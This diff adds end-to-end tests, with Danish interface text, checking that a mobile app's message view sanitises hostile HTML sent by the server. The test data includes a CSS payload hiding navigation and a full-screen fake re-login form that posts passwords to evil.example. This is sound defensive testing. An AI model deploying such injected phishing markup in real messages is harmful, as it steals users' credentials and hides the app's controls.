@@ -62,4 +62,83 @@ describe('the app messages', () => {
     }));
     expect(shown).toEqual({ scripts: 0, handlers: 0, hacked: undefined });
   });
+
+  /** A message whose body is hostile markup, as the server would send it. */
+  const hostile = (Text: string) => ({
+    Id: 900,
+    Header: 'Vigtig besked',
+    Text,
+    TextAlignment: 'left',
+    ImageLink: null,
+    VideoData: null,
+    BackgroundColor: '#ffffff',
+    TextColor: '#1a1a1a',
+    ReadButtonText: 'Læst',
+    HideButtonText: 'Se senere',
+    MessageType: 'Info',
+    MessageTypeInfo: '',
+    StartDate: '2025-03-01T08:00:00',
+    EndDate: '0001-01-01T00:00:00',
+  });
+
+  /** Whether the element is shown and is what a tap at its centre reaches. */
+  const reachable = (target: Locator) =>
+    target.evaluate((el) => {
+      const box = el.getBoundingClientRect();
+      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+      return (
+        box.width > 0 &&
+        box.height > 0 &&
+        getComputedStyle(el).visibility !== 'hidden' &&
+        !!hit &&
+        el.contains(hit)
+      );
+    });
+
+  it.each([
+    [
+      'a style element hiding the tab bar and the buttons',
+      '<style>ion-tab-bar,ion-button,ion-toolbar{display:none!important}</style><p>Nyhed</p>',
+    ],
+    [
+      'a full-screen block with a password form to a foreign host',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><h2>Log ind igen</h2>' +
+        '<form action="https://evil.example/steal" method="post"><input type="password" name="pw">' +
+        '<button>Log ind</button></form></div><p>Nyhed</p>',
+    ],
+    ['a link to a foreign page', '<p>Nyhed: <a href="https://evil.example/side">se mere</a></p>'],
+  ])('with %s leave the frame, the tab bar and the buttons as they were', async (_name, text) => {
+    await j.control.post('/decision', { key: 'mobilMessages', value: [hostile(text)] });
+    await login(j.page, 'bo.jensen');
+    await openMessageList(j.page);
+    await entry(j.page, 'Vigtig besked').tap();
+    const view = messageView(j.page);
+    await view.getByText('Nyhed').waitFor();
+    await j.page.waitForFunction(() => document.getAnimations().length === 0);
+
+    expect(
+      await view
+        .locator('.app-message-text')
+        .evaluate((body) => body.querySelectorAll('style, form, input, button, [style]').length),
+    ).toBe(0);
+    expect(await reachable(view.getByTestId('app-message-read'))).toBe(true);
+    expect(await reachable(view.locator('.app-message-later'))).toBe(true);
+    const tabBar = j.page.locator('ion-tab-bar');
+    expect(await tabBar.evaluate((bar) => getComputedStyle(bar).display)).not.toBe('none');
+
+    const link = view.getByRole('link', { name: 'se mere' });
+    if (await link.count()) {
+      await j.context.route('https://evil.example/**', (route) =>
+        route.fulfill({ contentType: 'text/html', body: '<p>Ude</p>' }),
+      );
+      const appAddress = j.page.url();
+      const [outside] = await Promise.all([j.context.waitForEvent('page'), link.tap()]);
+      await outside.waitForLoadState();
+      expect(outside.url()).toBe('https://evil.example/side');
+      expect(j.page.url()).toBe(appAddress);
+    }
+    await view.getByRole('button', { name: 'Læst' }).tap();
+    await view.waitFor({ state: 'detached' });
+    expect(await reachable(j.page.getByTestId('tab-konto'))).toBe(true);
+  });
 });
